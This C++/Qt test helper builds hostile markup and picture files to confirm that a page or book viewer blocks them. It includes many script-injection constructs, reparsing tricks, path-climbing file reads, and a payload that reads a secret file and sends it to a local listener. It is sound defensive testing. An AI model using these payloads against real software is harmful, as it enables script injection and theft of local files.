/*
 * Builds hostile page markup, companion book files and picture files for tests that check none of
 * it runs, loads or reads anything, and gathers the evidence: marks left in frames, connections to
 * a local TCP listener, opens of named pipes, a drained descriptor and a bound UDP port.
 * constructs() lists markup templates with placeholders. fill() replaces them with the payload
 * script and the live listener port, secret path, held descriptor and UDP port. body(), head() and
 * pictures() then expand the templates. A background thread started in the constructor keeps
 * letting go of readers blocked on the named pipes that addPipe() registers, until the destructor
 * stops it.
 */
#include "HostileMarkup.h"

#include "TestFiles.h"
#include "foundation/FileLimits.h"

#include <QDir>
#include <QFile>
#include <QMutexLocker>
#include <QTcpSocket>
#include <QUdpSocket>
#include <QUrl>
#include <QWebElement>
#include <QWebFrame>

#include <QtEndian>

#include <chrono>

#include <fcntl.h>
#include <sys/ioctl.h>
#include <sys/stat.h>
#include <unistd.h>
#include <zlib.h>

namespace {

QString click(const QString& id)
{
    // The id goes in unescaped, so it must be a plain identifier; each caller passes a literal
    // such as "c1".
    return QStringLiteral("document.getElementById('%1').click();").arg(id);
}

// A click as the engine dispatches it, for elements without click(): SVG links, areas.
QString dispatchedClick(const QString& id)
{
    return QStringLiteral(
        "(function(){var e=document.createEvent('MouseEvents');e.initMouseEvent('click',true,"
        "true,window,1,0,0,0,0,false,false,false,false,0,null);"
        "document.getElementById('%1').dispatchEvent(e)})();")
        .arg(id);
}

// Ends with '>' so the SVG constructs can append children directly; "svg-handler" chops that last
// character to add an attribute to the root instead.
const QString SVG_OPEN = QStringLiteral("<svg xmlns=\"http://www.w3.org/2000/svg\" "
                                        "xmlns:xlink=\"http://www.w3.org/1999/xlink\" "
                                        "width=\"40\" height=\"40\">");
const QString XHTML = QStringLiteral("http://www.w3.org/1999/xhtml");
// The img points at a file that is never written, so onerror is the event that fires; %A is filled
// with the script escaped for an attribute.
const QString HANDLER = QStringLiteral("<img src=\"missing.png\" onerror=\"%A\"/>");

// Elements whose content an HTML parser reads as text while an XML parser reads markup:
// markup hidden in a comment or a character section there would come alive in a page read
// the one way and shown the other.
const QStringList RAW_TEXT_ELEMENTS = { "noscript", "style", "textarea", "xmp", "noframes", "title",
    "iframe", "noembed", "plaintext", "script" };

// Encodes every byte outside the unreserved set, so the script survives inside a javascript: or
// data: address; fill() uses it for %U and %D.
QString encoded(const QString& text)
{
    return QString::fromLatin1(QUrl::toPercentEncoding(text));
}

// The constructor writes these four bytes into the held pipe; mediaReached() treats any other
// count still waiting as a read.
const QByteArray HELD_BYTES = "held";

// Media that plays at once, as soon as the page is shown.
const QString PLAYING = QStringLiteral(" autoplay=\"autoplay\" preload=\"auto\"");

// The media family: every scheme the engine's media player opens by itself, on each element
// that hands an address to it, and the elements of the same family that load through the
// network access manager instead.
QList<HostileMarkup::Construct> mediaConstructs()
{
    QList<HostileMarkup::Construct> list;
    auto add = [&list](const QString& id, const QString& markup) {
        // Media constructs carry no trigger and no head, only the media flag, so body(true) can
        // select them.
        list.append({ id, markup, QString(), QString(), true });
    };
    // Streams (RTSP over TCP, UDP, HTTP and TLS), shout streams, plain TCP and HTTP.
    const QStringList schemes
        = { "rtsp", "rtspt", "rtspu", "rtsph", "rtsps", "icy", "icyx", "tcp", "http" };
    for (const QString& scheme : schemes)
        add("video-" + scheme,
            "<video src=\"" + scheme + "://127.0.0.1:%P/" + scheme + "\"" + PLAYING + "/>");
    add("audio-rtsp", "<audio src=\"rtsp://127.0.0.1:%P/audio\"" + PLAYING + "/>");
    add("source-icy", "<video" + PLAYING + "><source src=\"icy://127.0.0.1:%P/source\"/></video>");
    add("audio-source-rtsp",
        "<audio" + PLAYING + "><source src=\"rtsp://127.0.0.1:%P/audio-source\"/></audio>");
    add("track", "<video" + PLAYING + "><track default=\"default\" src=\"%Ntrack.vtt\"/></video>");
    add("prefixed-video",
        "<h:video xmlns:h=\"" + XHTML + "\" src=\"rtsp://127.0.0.1:%P/prefixed\"" + PLAYING + "/>");
    add("svg-video",
        SVG_OPEN + "<foreignObject width=\"9\" height=\"9\"><video xmlns=\"" + XHTML
            + "\" src=\"icyx://127.0.0.1:%P/svg\"" + PLAYING + "/></foreignObject></svg>");
    add("poster", "<video poster=\"rtsp://127.0.0.1:%P/poster.png\"/>");
    add("media-object", "<object type=\"video/mp4\" data=\"rtsp://127.0.0.1:%P/object\"></object>");
    add("media-embed", "<embed type=\"audio/mpeg\" src=\"icy://127.0.0.1:%P/embed\"/>");
    add("media-frame", "<iframe src=\"rtsp://127.0.0.1:%P/frame\"></iframe>");
    add("image-input", "<input type=\"image\" src=\"%Ninput.png\"/>");
    add("svg-image",
        SVG_OPEN
            + "<image width=\"9\" height=\"9\" "
              "xlink:href=\"rtsp://127.0.0.1:%P/svg-image\"/></svg>");
    // Files: outside the book by address and by path, split files, a named pipe of the
    // book, a descriptor of the process; and a UDP port, alone and in a multicast group.
    add("video-outside-file", "<video src=\"%F\"" + PLAYING + "/>");
    add("audio-outside-path", "<audio src=\"%R\"" + PLAYING + "/>");
    add("video-split-file", "<video src=\"split%F\"" + PLAYING + "/>");
    add("video-pipe", "<video src=\"pipe.webm\"" + PLAYING + "/>");
    add("audio-descriptor", "<audio src=\"fd://%I\"" + PLAYING + "/>");
    add("video-udp", "<video src=\"udp://127.0.0.1:%Q\"" + PLAYING + "/>");
    add("audio-multicast", "<audio src=\"udp://239.255.42.42:%Q\"" + PLAYING + "/>");
    return list;
}

// A drawing of the given size whose content is body.
QByteArray drawing(const QString& body)
{
    // SVG_OPEN fixes the size at 40 by 40 and declares the xlink namespace that image() relies on.
    return (SVG_OPEN + body + "</svg>").toUtf8();
}

// The image element of a drawing that draws what the address names over all of it.
QString image(const QString& address)
{
    // Escaped so a quote or ampersand in the address cannot end the attribute early.
    return "<image x=\"0\" y=\"0\" width=\"40\" height=\"40\" xlink:href=\""
        + address.toHtmlEscaped() + "\"/>";
}

// The bytes in the gzip form of a compressed SVG drawing.
QByteArray gzipped(const QByteArray& bytes)
{
    // Zero-initialised so zalloc, zfree and opaque are null and zlib uses its default allocator.
    z_stream stream {};
    // 16 more bits of window: the gzip header and trailer.
    if (deflateInit2(&stream, Z_BEST_COMPRESSION, Z_DEFLATED, 15 + 16, 8, Z_DEFAULT_STRATEGY)
        != Z_OK)
        return QByteArray();
    // deflateBound is the worst case for the input, and 32 more bytes cover the gzip header and
    // trailer; one Z_FINISH call therefore has room to finish, and anything short of Z_STREAM_END
    // gives an empty result.
    QByteArray out(int(deflateBound(&stream, uLong(bytes.size()))) + 32, '\0');
    stream.next_in = reinterpret_cast<Bytef*>(const_cast<char*>(bytes.constData()));
    stream.avail_in = uInt(bytes.size());
    stream.next_out = reinterpret_cast<Bytef*>(out.data());
    stream.avail_out = uInt(out.size());
    const bool done = deflate(&stream, Z_FINISH) == Z_STREAM_END;
    out.truncate(int(stream.total_out));
    deflateEnd(&stream);
    return done ? out : QByteArray();
}

// An Apple icon file with one compressed entry holding the bytes.
QByteArray icon(const QByteArray& entry)
{
    // Icon lengths are 4-byte big-endian counts that include the 8-byte type-plus-length header; a
    // 100-byte entry gives a 108-byte block and a 116-byte file.
    const auto length = [](int size) {
        const quint32 big = qToBigEndian(quint32(size));
        return QByteArray(reinterpret_cast<const char*>(&big), 4);
    };
    const QByteArray block = "ic10" + length(entry.size() + 8) + entry;
    return "icns" + length(block.size() + 8) + block;
}

} // namespace

HostileMarkup::HostileMarkup(const QString& secretPath)
    : m_secretPath(secretPath)
    , m_secretUrl(QUrl::fromLocalFile(secretPath).toString())
{
    int ends[2];
    // The pipe keeps HELD_BYTES unread in its buffer. If the write comes up short,
    // m_heldDescriptor becomes -1, which mediaReached() reports as the descriptor read.
    if (::pipe(ends) == 0) {
        m_heldDescriptor = ends[0];
        m_heldWriter = ends[1];
        if (::write(m_heldWriter, HELD_BYTES.constData(), size_t(HELD_BYTES.size()))
            != HELD_BYTES.size())
            m_heldDescriptor = -1;
    }
    {
        // Binds port 0 to learn a free local port and releases it when probe goes out of scope;
        // the port is left unbound, so a later binding is what mediaReached() detects.
        QUdpSocket probe;
        if (probe.bind(QHostAddress(QHostAddress::LocalHost), 0))
            m_udpPort = probe.localPort();
    }
    // Started before any pipe is registered; it copies m_pipes under the mutex on each round, so
    // later addPipe() calls are picked up.
    m_pipeWatch = std::thread([this] { releasePipeReaders(); });
    // Port 0 by default, so the port is chosen here and read back through serverPort() in
    // listenerAddress() and for %P.
    m_listener.listen(QHostAddress::LocalHost);
    QObject::connect(&m_listener, &QTcpServer::newConnection, &m_listener, [this] {
        while (QTcpSocket* socket = m_listener.nextPendingConnection()) {
            ++m_connections;
            // What came, for the failure message of a test.
            QObject::connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
                // Only the first line of the first data to arrive is kept, and the socket is then
                // deleted, so one connection adds at most one request.
                m_requests << QString::fromLatin1(socket->readLine().trimmed());
                socket->deleteLater();
            });
            QObject::connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
        }
    });
}

// The head, title and paragraph do not count as levels. A depth of 5 gives levels 3, that is
// <b><b><b>Deepest</b></b></b> inside html and body.
QByteArray HostileMarkup::nestedPage(int depth)
{
    // The html and body elements are two of the levels; the shortest elements, so that a
    // hundred thousand levels stay within the size of a page.
    const int levels = depth - 2;
    return "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
           "<html xmlns=\"http://www.w3.org/1999/xhtml\"><head><title>Nested</title></head>"
           "<body><p id=\"safe\">Nested page</p>"
        + QByteArray("<b>").repeated(levels) + "Deepest" + QByteArray("</b>").repeated(levels)
        + "</body></html>\n";
}

QString HostileMarkup::nestedPageRefusal(int depth)
{
    // The size limit is the reason whenever the whole page exceeds FileLimits::PAGE_BYTES;
    // otherwise the nesting is.
    return nestedPage(depth).size() > FileLimits::PAGE_BYTES
        ? QStringLiteral("it is too large")
        : QStringLiteral("its elements are nested too deep");
}

QList<HostileMarkup::Construct> HostileMarkup::constructs()
{
    // Fields are id, markup, trigger and optionally head. Triggers are script run in the frame to
    // click or submit, and only "base-mark" has a head part. "svg-style" uses HANDLER.mid(5),
    // dropping "<img ", so an XHTML namespace can be inserted before the rest of the tag.
    QList<Construct> list = {
        { "script", "<script>%S</script>", "" },
        { "book-script", "<script src=\"hostile.js\"></script>", "" },
        { "remote-script", "<script src=\"%Nscript.js\"></script>", "" },
        { "handler", HANDLER, "" },
        { "click-handler", "<p id=\"c1\" onclick=\"%A\">c</p>", click("c1") },
        { "svg-script", SVG_OPEN + "<script>%S</script></svg>", "" },
        { "svg-handler", SVG_OPEN.left(SVG_OPEN.size() - 1) + " onload=\"%A\"></svg>", "" },
        { "svg-set-handler", SVG_OPEN + "<set attributeName=\"onload\" to=\"%A\"/></svg>", "" },
        { "foreign-script",
            SVG_OPEN + "<foreignObject><script xmlns=\"" + XHTML + "\">%S</script>"
                + "</foreignObject></svg>",
            "" },
        { "srcdoc", "<iframe srcdoc=\"%H\"></iframe>", "" },
        { "script-frame", "<iframe src=\"javascript:%U\"></iframe>", "" },
        { "data-frame", "<iframe src=\"data:text/html,%D\"></iframe>", "" },
        { "book-frame", "<iframe src=\"inner.html\"></iframe>", "" },
        { "allowing-frame",
            "<iframe src=\"inner.html\" sandbox=\"allow-scripts allow-same-origin\"></iframe>",
            "" },
        { "object", "<object data=\"inner.html\"></object>", "" },
        { "svg-object", "<object type=\"image/svg+xml\" data=\"inner.svg\"></object>", "" },
        { "data-object", "<object data=\"data:text/html,%D\"></object>", "" },
        { "embed", "<embed src=\"inner.svg\"/>", "" },
        { "import", "<link rel=\"import\" href=\"inner.html\"/>", "" },
        { "svg-use", SVG_OPEN + "<use xlink:href=\"inner.svg#s\"/></svg>", "" },
        // Markup that changes its meaning when a page read as XML is read again as HTML.
        { "instruction", "<?x y><img src=\"missing.png\" onerror=\"%A\"?>", "" },
        { "character-section", "<p><![CDATA[x><img src=\"missing.png\" onerror=\"%A\">]]></p>",
            "" },
        { "short-comment", "<!--><img src=\"missing.png\" onerror=\"%A\"/>-->", "" },
        { "dash-comment", "<!---><img src=\"missing.png\" onerror=\"%A\"/>-->", "" },
        { "svg-style",
            SVG_OPEN + "<style><img xmlns=\"" + XHTML + "\" " + HANDLER.mid(5) + "</style></svg>",
            "" },
        { "math-style",
            "<math xmlns=\"http://www.w3.org/1998/Math/MathML\"><mtext><table xmlns=\"" + XHTML
                + "\"><mglyph xmlns=\"http://www.w3.org/1998/Math/MathML\"><style xmlns=\"" + XHTML
                + "\">" + HANDLER + "</style></mglyph></table></mtext></math>",
            "" },
        { "prefixed-element",
            "<h:img xmlns:h=\"" + XHTML + "\" src=\"missing.png\" onerror=\"%A\"/>", "" },
        { "prefixed-handler",
            "<img xmlns:h=\"" + XHTML + "\" src=\"missing.png\" h:onerror=\"%A\"/>", "" },
        { "details-toggle", "<details open=\"open\" ontoggle=\"%A\"><summary>d</summary></details>",
            "" },
        { "video-handler", "<video><source src=\"missing.mp4\" onerror=\"%A\"/></video>", "" },
        // Requests the markup makes by itself.
        { "remote-image", "<img src=\"%Nimage.png\"/>", "" },
        { "remote-poster", "<video poster=\"%Nposter.png\"></video>", "" },
        { "remote-import", "<style>@import url(%Nimport.css);</style>", "" },
        { "remote-prefetch", "<link rel=\"prefetch\" href=\"%Nprefetch\"/>", "" },
        { "remote-background", "<div style=\"background-image: url(%Nbg.png)\">b</div>", "" },
        // Those that would put another document into the frame, last.
        { "refresh-script", "<meta http-equiv=\"refresh\" content=\"0;url=javascript:%U\"/>", "" },
        { "script-link", "<a id=\"c2\" href=\"javascript:%U\">l</a>", click("c2") },
        { "hidden-script-link", "<a id=\"c3\" href=\" java&#x09;script:%U\">h</a>", click("c3") },
        { "form", "<form id=\"c4\" action=\"javascript:%U\"><p>f</p></form>",
            "document.getElementById('c4').submit();" },
        { "form-button",
            "<form action=\"inner.html\"><button id=\"c5\" type=\"submit\">b</button></form>",
            click("c5") },
        { "svg-link",
            SVG_OPEN
                + "<a id=\"c6\" xlink:href=\"javascript:%U\"><text y=\"20\">s</text></a></svg>",
            dispatchedClick("c6") },
        { "svg-animation",
            SVG_OPEN
                + "<a id=\"c7\" xlink:href=\"#\"><set attributeName=\"xlink:href\" "
                  "to=\"javascript:%U\"/><text y=\"20\">a</text></a></svg>",
            dispatchedClick("c7") },
        { "svg-animated-values",
            SVG_OPEN
                + "<a id=\"c8\" xlink:href=\"#\"><animate attributeName=\"xlink:href\" "
                  "values=\"javascript:%U\"/><text y=\"20\">v</text></a></svg>",
            dispatchedClick("c8") },
        { "area-link",
            "<map name=\"m\"><area id=\"c9\" shape=\"rect\" coords=\"0,0,9,9\" "
            "href=\"inner.html\"/></map>",
            dispatchedClick("c9") },
        { "refresh-page", "<meta http-equiv=\"Refresh\" content=\"1;url=inner.html\"/>", "" },
        { "spaced-refresh", "<meta http-equiv=\" refresh \" content=\"1;url=inner.html\"/>", "" },
        { "page-link", "<a id=\"c10\" href=\"inner.html\">p</a>", click("c10") },
        { "top-link", "<a id=\"c11\" target=\"_top\" href=\"inner.html\">t</a>", click("c11") },
        { "new-window-link", "<a id=\"c12\" target=\"_blank\" href=\"inner.html\">w</a>",
            click("c12") },
        // A base the page sets makes a jump to a mark a jump to another document.
        { "base-mark", "<a id=\"c13\" href=\"#c2\">m</a>", click("c13"),
            "<base href=\"inner.html\"/>" },
    };
    // Before those that move the frame.
    int at = 0;
    // Finds the first construct that moves the frame, so everything inserted below still lands in
    // the page before navigation happens.
    while (list.at(at).id != QLatin1String("refresh-script"))
        ++at;
    // at++ keeps the inserted constructs in their own order, each directly after the previous one.
    for (const Construct& media : mediaConstructs())
        list.insert(at++, media);
    // Each raw-text element gives two constructs. For "style", "style-comment" is
    // <style><!--</style><img .../>--></style>, where the img sits inside the comment for an XML
    // parser but comes alive for an HTML parser.
    for (const QString& element : RAW_TEXT_ELEMENTS) {
        const QString open = QLatin1Char('<') + element + QLatin1Char('>');
        const QString close = QStringLiteral("</") + element + QLatin1Char('>');
        list.insert(
            at++, { element + "-comment", open + "<!--" + close + HANDLER + "-->" + close, "" });
        list.insert(at++,
            { element + "-section", open + "<![CDATA[" + close + HANDLER + "]]>" + close, "" });
    }
    return list;
}

// Every step is in its own try, so a blocked read, a missing bridge or a cross-origin parent does
// not stop the later attempts. The id tags the mark, the WebSocket path and the POST path so a
// test can tell which construct ran.
QString HostileMarkup::payload(const QString& id) const
{
    const QString listener = listenerAddress();
    return QStringLiteral(
        "(function(){var r='';"
        "try{var x=new XMLHttpRequest();x.open('GET','%2',false);x.send(null);r=x.responseText}"
        "catch(e){}"
        "var m='%1:'+r;"
        "try{window.hostileRan=(window.hostileRan||'')+m+' '}catch(e){}"
        "try{parent.hostileRan=(parent.hostileRan||'')+m+' '}catch(e){}"
        "try{top.hostileRan=(top.hostileRan||'')+m+' '}catch(e){}"
        "var b=[];"
        "try{b.push(window.bridge)}catch(e){}"
        "try{b.push(parent.bridge)}catch(e){}"
        "try{b.push(top.bridge)}catch(e){}"
        "for(var i=0;i!==b.length;i++){"
        "try{b[i].getCSSPath();b[i].setContextMenuIgnored(true)}catch(e){}"
        "try{b[i].log('hostile '+m,'error')}catch(e){}}"
        "try{var w=new WebSocket('%3%1');w.onopen=function(){w.send(m)}}catch(e){}"
        "try{var y=new XMLHttpRequest();y.open('POST','%4%1');y.send(m)}catch(e){}"
        "try{(new Image()).src='%4image-%1'}catch(e){}"
        "})();")
        .arg(id, m_secretUrl, QString(listener).replace(QStringLiteral("http:"), "ws:"), listener);
}

// %A and %S are replaced before the shorter-lived placeholders, so each construct receives the
// script in the escaping its context needs: HTML-escaped in attributes, raw in script elements,
// percent-encoded in addresses.
QString HostileMarkup::fill(const QString& markup, const QString& id) const
{
    const QString script = payload(id);
    QString filled = markup;
    filled.replace("%A", script.toHtmlEscaped());
    filled.replace("%S", script);
    filled.replace("%U", encoded(script));
    filled.replace("%H", ("<script>" + script + "</script>").toHtmlEscaped());
    filled.replace("%D", encoded("<script>" + script + "</script>"));
    filled.replace("%N", listenerAddress());
    filled.replace("%P", QString::number(m_listener.serverPort()));
    filled.replace("%F", m_secretUrl);
    // Thirty-two "../" steps climb past the root of any likely folder, where extra ".." stays at
    // root. The leading '/' is dropped, so "/tmp/s" becomes "../…/../tmp/s".
    filled.replace("%R", QStringLiteral("../").repeated(32) + m_secretPath.mid(1));
    filled.replace("%I", QString::number(m_heldDescriptor));
    filled.replace("%Q", QString::number(m_udpPort));
    return filled;
}

QString HostileMarkup::body(bool mediaOnly) const
{
    // The safe paragraph comes first, so a test can check the page still shows ordinary text.
    QString text = QStringLiteral("<p id=\"safe\">safe text</p>");
    for (const Construct& construct : constructs()) {
        // With mediaOnly false every construct goes in; with it true only those built by
        // mediaConstructs().
        if (construct.media || !mediaOnly)
            text += fill(construct.markup, construct.id);
    }
    return text;
}

QString HostileMarkup::head() const
{
    QString text;
    // Constructs without a head fill to an empty string, so only their head parts contribute.
    for (const Construct& construct : constructs())
        text += fill(construct.head, construct.id);
    return text;
}

void HostileMarkup::trigger(QWebFrame* frame)
{
    for (const Construct& construct : constructs()) {
        // Triggers run in constructs() order, so the clicks that navigate come after the others; a
        // null frame runs nothing.
        if (!construct.trigger.isEmpty() && frame)
            frame->evaluateJavaScript(construct.trigger);
    }
}

QList<HostileMarkup::Picture> HostileMarkup::pictures() const
{
    // The file address is turned back into a local path, so the drawings name the secret file by
    // path as well as by address.
    const QString path = QUrl(m_secretUrl).toLocalFile();
    const QString climbing = QStringLiteral("../").repeated(32) + path.mid(1);
    // inner is itself a drawing of the secret file; it is embedded base64 as SVG and as a
    // mislabelled PNG, and it is also gzipped and wrapped in an icon.
    const QByteArray inner = drawing(image(path));
    const QList<QPair<QString, QString>> drawings = {
        { "svg-path", image(path) },
        { "svg-climbing", image(climbing) },
        { "svg-file-address", image(m_secretUrl) },
        { "svg-web-address", image(listenerAddress() + "picture.png") },
        { "svg-pipe", image("pipe.png") },
        { "svg-inline-drawing",
            image("data:image/svg+xml;base64," + QString::fromLatin1(inner.toBase64())) },
        { "svg-inline-png",
            image("data:image/png;base64," + QString::fromLatin1(inner.toBase64())) },
        { "svg-plain-href",
            "<image x=\"0\" y=\"0\" width=\"40\" height=\"40\" href=\"" + path + "\"/>" },
        { "svg-use", "<use xlink:href=\"" + m_secretUrl + "#s\"/>" },
        { "svg-import", "<style>@import url(" + m_secretUrl + ");</style><rect width=\"9\"/>" },
        { "svg-font",
            "<defs><font-face font-family=\"f\"><font-face-src><font-face-uri xlink:href=\""
                + m_secretUrl
                + "\"/></font-face-src></font-face></defs>"
                  "<text y=\"20\" font-family=\"f\">t</text>" },
    };
    QList<Picture> list;
    // Each drawing is written three times, as .svg, .png and .jpg, with identical bytes; the id
    // records the suffix, for example "svg-path-as-png".
    for (const auto& item : drawings) {
        const QByteArray bytes = drawing(item.second);
        // Pictures are read by what their bytes are: under any name.
        for (const char* suffix : { "svg", "png", "jpg" })
            list.append({ item.first + "-as-" + suffix, item.first + "." + suffix, bytes });
    }
    // The compressed and icon forms are built from inner alone, and an empty gzip result is still
    // listed.
    list.append({ "svgz-path-as-png", "svgz-path.png", gzipped(inner) });
    list.append({ "svgz-path-as-svgz", "svgz-path.svgz", gzipped(inner) });
    list.append({ "icon-drawing-as-png", "icon-drawing.png", icon(inner) });
    list.append({ "icon-drawing-as-icns", "icon-drawing.icns", icon(inner) });
    return list;
}

bool HostileMarkup::addPipe(const QString& path)
{
    // An existing path counts as success and is not registered, so the watch thread only releases
    // readers of pipes made here.
    if (QFile::exists(path))
        return true;
    // Owner-only FIFO; no one writes to it except the watch thread's brief opens.
    if (::mkfifo(QFile::encodeName(path).constData(), 0600) != 0)
        return false;
    // The watch thread copies m_pipes under this mutex.
    QMutexLocker lock(&m_pipesMutex);
    m_pipes << path;
    return true;
}

QStringList HostileMarkup::writePictures(const QString& folder)
{
    // The pipe must exist before the pictures that name "pipe.png". Any failure returns an empty
    // list, even though files already written stay on disk.
    if (!QDir().mkpath(folder) || !addPipe(folder + "/pipe.png"))
        return QStringList();
    QStringList written;
    for (const Picture& picture : pictures()) {
        const QString path = folder + "/" + picture.name;
        if (!writeFile(path, picture.bytes))
            return QStringList();
        written << path;
    }
    return written;
}

// Files are written in order and the && stops at the first failure. Each carries a payload tagged
// with its own id ("inner", "book-script", "inner-svg"), and inner.svg has the g element with id
// "s" that the "svg-use" constructs point at.
bool HostileMarkup::writeBookFiles(const QString& htmlFolder)
{
    if (!addPipe(htmlFolder + "/pipe.webm"))
        return false;
    return writeFile(htmlFolder + "/inner.html",
               ("<html xmlns=\"" + XHTML + "\"><body><script>" + payload("inner")
                   + "</script></body></html>")
                   .toUtf8())
        && writeFile(htmlFolder + "/hostile.js", payload("book-script").toUtf8())
        && writeFile(htmlFolder + "/inner.svg",
            ("<svg xmlns=\"http://www.w3.org/2000/svg\"><g id=\"s\"/><script>"
                + payload("inner-svg") + "</script></svg>")
                .toUtf8());
}

QStringList HostileMarkup::marks(QWebFrame* frame)
{
    QStringList found;
    if (!frame)
        return found;
    // A frame where no payload ran has hostileRan undefined, which converts to an invalid or null
    // variant and is skipped.
    const QVariant mark = frame->evaluateJavaScript("window.hostileRan");
    if (mark.isValid() && !mark.isNull())
        found << mark.toString();
    // Children are searched depth-first after their parent, so marks come in frame-tree order.
    for (QWebFrame* child : frame->childFrames())
        found << marks(child);
    return found;
}

HostileMarkup::~HostileMarkup()
{
    // The watch thread checks m_stop once per round, so join waits at most about one 20 ms sleep
    // plus a pass over the pipes.
    m_stop = true;
    if (m_pipeWatch.joinable())
        m_pipeWatch.join();
    // A held descriptor reset to -1 after a short write is skipped here.
    for (const int descriptor : { m_heldDescriptor, m_heldWriter }) {
        if (descriptor >= 0)
            ::close(descriptor);
    }
}

void HostileMarkup::releasePipeReaders()
{
    // A writer can open a pipe without waiting only while a reader has it open: a reader
    // stuck in its open() is then let go, and counted.
    while (!m_stop) {
        QStringList pipes;
        {
            QMutexLocker lock(&m_pipesMutex);
            pipes = m_pipes;
        }
        for (const QString& pipe : pipes) {
            // A non-blocking open for writing fails while no reader has the FIFO open and succeeds
            // once one is waiting; the immediate close then gives that reader end-of-file, so it
            // never hangs.
            const int writer = ::open(QFile::encodeName(pipe).constData(), O_WRONLY | O_NONBLOCK);
            if (writer >= 0) {
                ++m_pipeOpens;
                ::close(writer);
            }
        }
        // Polling interval that bounds how long a reader stays blocked and how long the destructor
        // waits.
        std::this_thread::sleep_for(std::chrono::milliseconds(20));
    }
}

QStringList HostileMarkup::mediaReached() const
{
    QStringList reached;
    // Counts opens from both families, since writePictures and writeBookFiles register pipes in
    // the same list.
    if (m_pipeOpens > 0)
        reached << QStringLiteral("a named pipe of the book was opened");
    int held = 0;
    // FIONREAD gives the bytes still unread; anything other than the four written means something
    // read from the descriptor.
    if (m_heldDescriptor < 0 || ::ioctl(m_heldDescriptor, FIONREAD, &held) != 0
        || held != HELD_BYTES.size())
        reached << QStringLiteral("the held descriptor was read");
    // A bound socket is a line of the kernel's tables with the port as its local one.
    const QString port = QStringLiteral(":%1 ").arg(m_udpPort, 4, 16, QLatin1Char('0')).toUpper();
    for (const QString& table : QStringList { "/proc/net/udp", "/proc/net/udp6" }) {
        QFile file(table);
        if (!file.open(QIODevice::ReadOnly))
            continue;
        const QStringList lines = QString::fromLatin1(file.readAll()).split('\n');
        for (const QString& line : lines) {
            // Field 1 is the local address, such as "0100007F:0035"; a space is appended before
            // comparing so it lines up with the pattern's trailing space.
            const QStringList fields = line.simplified().split(' ');
            if (fields.size() > 1 && (fields.at(1) + ' ').endsWith(port))
                reached << QStringLiteral("UDP port %1 was bound").arg(m_udpPort);
        }
    }
    return reached;
}

QString HostileMarkup::listenerAddress() const
{
    // The trailing slash lets templates append a name directly, as in "%Nimage.png".
    return QStringLiteral("http://127.0.0.1:%1/").arg(m_listener.serverPort());
}
